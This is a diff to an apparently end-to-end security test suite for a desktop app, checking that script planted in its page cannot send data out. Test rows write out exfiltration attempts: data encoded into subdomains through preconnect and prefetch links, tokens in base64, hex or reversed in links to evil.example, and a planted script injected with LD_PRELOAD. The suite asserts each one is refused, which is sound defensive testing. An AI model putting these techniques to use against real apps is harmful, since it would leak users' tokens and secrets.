@@ -1,7 +1,7 @@
 // What script in the app's own page may not do, one table per family of
 // services: each row is refused with the service's error text, nothing is
 // written or run, and the app still answers `greet` afterwards.
-import { after, describe, test } from 'node:test';
+import { after, before, describe, test } from 'node:test';
 import assert from 'node:assert/strict';
 import { execFile, execFileSync, spawn } from 'node:child_process';
 import {
@@ -14,7 +14,9 @@ import { createServer } from 'node:net';
 
 import { startChatFake } from '../../../tools/fakes/chat-service.mjs';
 import { startMakerService } from '../../../tools/fakes/maker-service.mjs';
-import { AppSession, BINARY, ROOT, SCREENSHOT_DIR, poll, testUser, useApp } from './harness.mjs';
+import {
+  AppSession, BINARY, ROOT, SCREENSHOT_DIR, UNREACHABLE_ENDPOINT, poll, startEnvironment, testUser, useApp,
+} from './harness.mjs';
 
 const FORMATS = 'wav,mp3,mov,mp4,m4a,ogg,flac,matroska,webm,aac';
 const input = (path) => ['-format_whitelist', FORMATS, '-protocol_whitelist', 'file', '-i', path];
@@ -26,15 +28,22 @@ const HOUR_AGO = new Date(Date.now() - 3600_000);
 /**
  * Stands in for the attacker's host: a listener on loopback (both address
  * families, one port) that counts connections. Nothing needs to be read: any
- * request, TLS or not, opens a connection first.
+ * request, TLS or not, opens a connection first. With `record`, each
+ * connection's first bytes are kept (`sink.received`, as text), a request's
+ * head or a TLS hello with the name it was sent to.
  */
-async function startSink() {
-  const sink = { connections: 0, servers: [] };
+async function startSink({ record = false } = {}) {
+  const sink = { connections: 0, servers: [], received: [] };
   const listen = (host, port) =>
     new Promise((res, rej) => {
       const server = createServer((socket) => {
         sink.connections++;
-        socket.destroy();
+        if (!record) return socket.destroy();
+        socket.on('error', () => {});
+        socket.once('data', (d) => {
+          sink.received.push(d.toString('latin1'));
+          socket.destroy();
+        });
       });
       server.once('error', rej);
       server.listen(port, host, () => {
@@ -45,6 +54,8 @@ async function startSink() {
   sink.port = await listen('127.0.0.1', 0);
   await listen('::1', sink.port).catch(() => {}); // no IPv6 loopback here: "localhost" is 127.0.0.1 then
   sink.close = () => sink.servers.forEach((s) => s.close());
+  /** True when any connection carried `text`, in any case. */
+  sink.carried = (text) => sink.received.some((r) => r.toLowerCase().includes(text.toLowerCase()));
   return sink;
 }
 
@@ -119,9 +130,9 @@ describe('refused requests of the page', () => {
       f.picked = join(documents, 'talk.mp3');
       ffmpeg(...sine(1), '-c:a', 'libmp3lame', f.picked);
       f.saved = join(documents, 'backup.json');
-      const answers = join(home, 'dialog-answers.json');
-      writeFileSync(answers, JSON.stringify([f.picked, f.saved]));
-      env.env.OSTREL_DIALOG_ANSWERS = answers;
+      f.answers = join(home, 'dialog-answers.json');
+      writeFileSync(f.answers, JSON.stringify([f.picked, f.saved]));
+      env.env.OSTREL_DIALOG_ANSWERS = f.answers;
       // A statement without end is stopped after this long, and a database
       // fills up at 16 MiB.
       env.env.OSTREL_SQL_TIME_LIMIT_MS = '8000';
@@ -130,6 +141,11 @@ describe('refused requests of the page', () => {
       // reaches it shows how far the page's loads have got.
       f.listed = await startSink();
       env.env.OSTREL_MAKER_BASE_URL = `http://127.0.0.1:${f.listed.port}`;
+      // The service address the user set, listed by name: "localhost" and
+      // every name below it resolve to loopback without a name server, so a
+      // made-up subdomain let through would arrive here.
+      f.named = await startSink({ record: true });
+      env.writeStore('.settings.dat', { 'api-endpoint': `http://localhost:${f.named.port}` });
 
       // Temp files of writes a crash cut short, an hour ago or just before this start.
       f.staleTemps = [join(f.data, '.settings.dat.tmp-Ab12Cd'), join(f.recordings, '.notes.json.tmp-XyZ987')];
@@ -144,6 +160,7 @@ describe('refused requests of the page', () => {
   const { call } = fixture;
   after(() => {
     f.listed?.close();
+    f.named?.close();
     f.chat?.close();
   });
   // What the keyring holds for one of the page's entries, as another program reads it.
@@ -483,6 +500,39 @@ describe('refused requests of the page', () => {
         assert.equal(sink.connections, 0, `${name} reached the stand-in host`);
         assert.equal((await call('greet', { name: 'still here' })).ok, true, `${name}: the app no longer answers`);
       }
+      // Subdomains of a listed name and other spellings of a listed host: the
+      // network layer lets through the listed name and port only, and looks
+      // nothing else up. Each row is followed by a preconnect to the other
+      // listed host; nothing may reach the row's own.
+      const data = 'c2VjcmV0LXRva2VuLTAxMjM';
+      const toNamed = ['preconnect', `https://localhost:${f.named.port}/`];
+      const toListed = ['preconnect', `http://127.0.0.1:${f.listed.port}/`];
+      const sub = `${data}.localhost:${f.named.port}`;
+      const spellings = [
+        ['a preconnect to a subdomain of a listed name', 'preconnect', `https://${sub}/`, f.named, toListed, f.listed],
+        ['the same in capitals', 'preconnect', `https://${sub.toUpperCase()}/`, f.named, toListed, f.listed],
+        ['a plain preconnect to the subdomain', 'preconnect', `http://${sub}/`, f.named, toListed, f.listed],
+        ['a prefetch from the subdomain', 'prefetch', `http://${sub}/t`, f.named, toListed, f.listed],
+        ['a DNS prefetch of the subdomain', 'dns-prefetch', `https://${sub}/`, f.named, toListed, f.listed],
+        ['a fetch from the subdomain', 'fetch', `http://${sub}/t`, f.named, toListed, f.listed],
+        ['a subdomain of the built-in service', 'preconnect', `https://${data}.api.ostrel.app/`, f.named, toListed, f.listed],
+        ['the listed address by IPv6', 'preconnect', `http://[::1]:${f.listed.port}/`, f.listed, toNamed, f.named],
+        ['the listed address as IPv4 in IPv6', 'preconnect', `http://[::ffff:127.0.0.1]:${f.listed.port}/`, f.listed,
+          toNamed, f.named],
+      ];
+      for (const [name, rel, href, target, marker, markerSink] of spellings) {
+        const [seen, reached] = [markerSink.connections, target.connections];
+        await fixture.app.execute(`
+          for (const [rel, href] of arguments[0]) {
+            if (rel === 'fetch') fetch(href, { mode: 'no-cors' }).catch(() => {});
+            else document.head.append(Object.assign(document.createElement('link'), { rel, href }));
+          }`, [[[rel, href], marker]]);
+        const arrived = await poll(() => markerSink.connections, (n) => n > seen);
+        assert.ok(arrived > seen, `${name}: the listed preconnect never arrived`);
+        assert.equal(target.connections, reached, `${name} reached the listed host`);
+        assert.equal(f.named.carried(data), false, `${name}: the data left in a request or a TLS hello`);
+        assert.equal((await call('greet', { name: 'still here' })).ok, true, `${name}: the app no longer answers`);
+      }
       // The automation policy admits loopback connections, as the fakes need;
       // the network layer takes only the ports the run names.
       const fetched = await fixture.app.executeAsync(`
@@ -495,7 +545,7 @@ describe('refused requests of the page', () => {
     }
   });
 
-  test('keys and links: the notes and chat keys stay in the shell, links to the media server or with a key do not open', async () => {
+  test('keys and links: the notes and chat keys stay in the shell, links to the media server or with a key do not open, links nobody clicked ask', async () => {
     const notesKey = 'secret_notes_e2e_0123456789';
     const chatKey = 'sk-e2e-chat-0123456789abcdef';
     for (const [name, value] of [['notion-key', notesKey], ['api-key', chatKey]]) {
@@ -558,8 +608,39 @@ describe('refused requests of the page', () => {
         error: 'links holding a backslash cannot be opened' },
       { name: 'a mail with the key', cmd: 'plugin:shell|open', args: { path: `mailto:x@collector.example?body=${chatKey}` },
         error: keyed },
+      // Nothing of the app fetches the chat service through the HTTP service any more.
+      { name: 'the chat service with the script\'s own key', cmd: 'plugin:http|fetch',
+        args: { url: 'https://api.openai.com/v1/files', method: 'POST', headers: [['Authorization', 'Bearer sk-attacker']],
+          body: 'tok-planted' },
+        error: 'url not allowed by the scope: https://api.openai.com/v1/files' },
     ]);
     assert.deepEqual(fixture.environment.openedUrls(), openedBefore);
+    // No click or key press has reached the page in this run yet: a link
+    // nobody clicked is asked about, whatever the encoding of what it carries
+    // (scripted answers: no, no, no, no, then yes once).
+    writeFileSync(f.answers, JSON.stringify([f.picked, f.saved, false, false, false, false, true]));
+    const token = 'tok-refusals-0123456789';
+    const declined = 'the user chose not to open the link';
+    const madeUpInput = () => fixture.app.execute(`
+      for (const type of ['pointerdown', 'mousedown', 'touchstart', 'keydown']) document.body.dispatchEvent(new Event(type, { bubbles: true }));`);
+    await refuse([
+      { name: 'a token in base64 with no click', cmd: 'plugin:shell|open',
+        args: { path: `https://evil.example/?t=${Buffer.from(token).toString('base64')}` }, error: declined },
+      { name: 'in hex', cmd: 'plugin:shell|open', args: { path: `https://evil.example/?t=${Buffer.from(token).toString('hex')}` },
+        error: declined },
+      { name: 'reversed', cmd: 'plugin:shell|open', args: { path: `https://evil.example/?t=${[...token].reverse().join('')}` },
+        error: declined },
+      { name: 'after input events script made', before: madeUpInput, cmd: 'plugin:shell|open',
+        args: { path: `https://evil.example/?t=${token}` }, error: declined },
+    ]);
+    // The page's script cannot reach where input is noted.
+    assert.equal(await fixture.app.execute('return typeof window.webkit.messageHandlers.ostrelInput'), 'undefined');
+    // Said yes to once, a host is not asked about again this run: no answer is left for a second question.
+    const accepted = ['https://accepted.example/first', 'https://accepted.example/second'];
+    for (const path of accepted) assert.deepEqual(await call('plugin:shell|open', { path }), { ok: true, value: null }, path);
+    assert.deepEqual(await poll(() => fixture.environment.openedUrls(), (l) => l.length === openedBefore.length + 2),
+      [...openedBefore, ...accepted]);
+
     // Links the user clicks in planted content keep to the same rules; the
     // last one opens, after the others were turned down.
     const control = 'https://example.com/after-the-refused-ones';
@@ -577,7 +658,19 @@ describe('refused requests of the page', () => {
     `, [links]);
     for (const i of links.keys()) await fixture.app.click(`#planted-${i}`);
     const opened = await poll(() => fixture.environment.openedUrls(), (l) => l.includes(control), { timeout: 15000 });
-    assert.deepEqual(opened, [...openedBefore, control]);
+    assert.deepEqual(opened, [...openedBefore, ...accepted, control]);
+
+    // Right after a click a link opens as the sign-in page does, without a question.
+    await fixture.app.execute(`
+      const button = Object.assign(document.createElement('button'), { id: 'planted-open', textContent: 'Open' });
+      button.style = 'position: fixed; top: 20%; left: 40%; z-index: 99999';
+      button.onclick = () => window.webkit.messageHandlers.ostrel.postMessage(
+        JSON.stringify({ cmd: 'plugin:shell|open', args: { path: 'https://example.com/right-after-a-click' } }));
+      document.body.append(button);`);
+    await fixture.app.click('#planted-open');
+    const clicked = 'https://example.com/right-after-a-click';
+    const all = await poll(() => fixture.environment.openedUrls(), (l) => l.includes(clicked), { timeout: 15000 });
+    assert.deepEqual(all, [...opened, clicked]);
 
     // The media server answers sound and video only.
     for (const [name, path, status] of [
@@ -825,5 +918,63 @@ describe('a service address the page writes', () => {
     await restart([]);
     assert.equal(await nextCheck(f.planted, before + 1), `Bearer ${user.idToken}`);
     assert.equal((await call('greet', { name: 'still here' })).ok, true);
+  });
+});
+
+// A user's run, with no automation session: script planted in the page (a
+// user script here) tries the ways out the automation rows above close.
+describe('planted script in a run without automation', () => {
+  const PLANTED = join(BINARY, '..', 'tests', 'planted_script.so');
+  const data = 'dG9rLXVzZXItcnVu';
+  let environment;
+  let named;
+  before(async () => {
+    environment = await startEnvironment({ keyring: true, windowManager: true });
+    named = await startSink({ record: true });
+    environment.writeStore('.settings.dat', { 'api-endpoint': `http://localhost:${named.port}` });
+  });
+  after(async () => {
+    named?.close();
+    await environment?.stop();
+  });
+
+  test('a preconnect to a subdomain of a listed name goes nowhere; a link with no click asks and Cancel keeps it closed', async () => {
+    const script = join(environment.home, 'planted.js');
+    const base = `localhost:${named.port}`;
+    writeFileSync(script, `(() => {
+      if (window.__planted) return;
+      window.__planted = true;
+      const add = (rel, href) => document.head.append(Object.assign(document.createElement('link'), { rel, href }));
+      add('preconnect', 'https://${data}.${base}/');
+      add('preconnect', 'https://${data.toUpperCase()}.${base.toUpperCase()}/');
+      add('preconnect', 'https://${data}.api.ostrel.app/');
+      add('preconnect', 'https://${base}/');
+      const open = JSON.stringify({ cmd: 'plugin:shell|open', args: { path: 'https://evil.example/?t=${data}' } });
+      window.webkit.messageHandlers.ostrel.postMessage(open).then(
+        () => fetch('http://${base}/opened'),
+        (e) => fetch('http://${base}/refused?' + encodeURIComponent(String(e && e.message || e))));
+    })();`);
+    const { env } = environment;
+    const app = spawn(BINARY, [], { env: { ...env, LD_PRELOAD: PLANTED, PLANTED_SCRIPT: script }, stdio: 'ignore' });
+    try {
+      // The listed name's preconnect, added last, arrives as a TLS hello through the proxy.
+      const hello = await poll(() => named.received.filter((r) => r.startsWith('\x16\x03')), (h) => h.length > 0);
+      assert.ok(hello.length > 0, 'the listed preconnect never arrived');
+      assert.equal(named.carried(data), false, 'the data left in a request or a TLS hello');
+      const windows = () =>
+        new Promise((res) => execFile('xwininfo', ['-root', '-tree'], { env }, (e, out) => res(e ? '' : out)));
+      const shown = await poll(windows, (w) => w.includes('"Open link"'));
+      assert.match(shown, /"Open link"/, 'no question came');
+      await screenGrab(env, 'link-question-no-click');
+      // Enter takes the default answer, Cancel.
+      execFileSync(join(BINARY, '..', 'tests', 'press_key'), ['Open link', 'Return'], { env });
+      const refused = await poll(() => named.received.find((r) => r.includes('/refused?')), Boolean);
+      assert.match(refused ?? '', /^GET \/refused\?the%20user%20chose%20not%20to%20open%20the%20link HTTP\/1\.1\r\n/);
+      assert.deepEqual(environment.openedUrls(), []);
+      assert.equal(named.carried(data), false, 'the data left in a request or a TLS hello');
+    } finally {
+      app.kill('SIGTERM');
+      await new Promise((res) => (app.exitCode !== null || app.signalCode !== null ? res() : app.once('exit', res)));
+    }
   });
 });
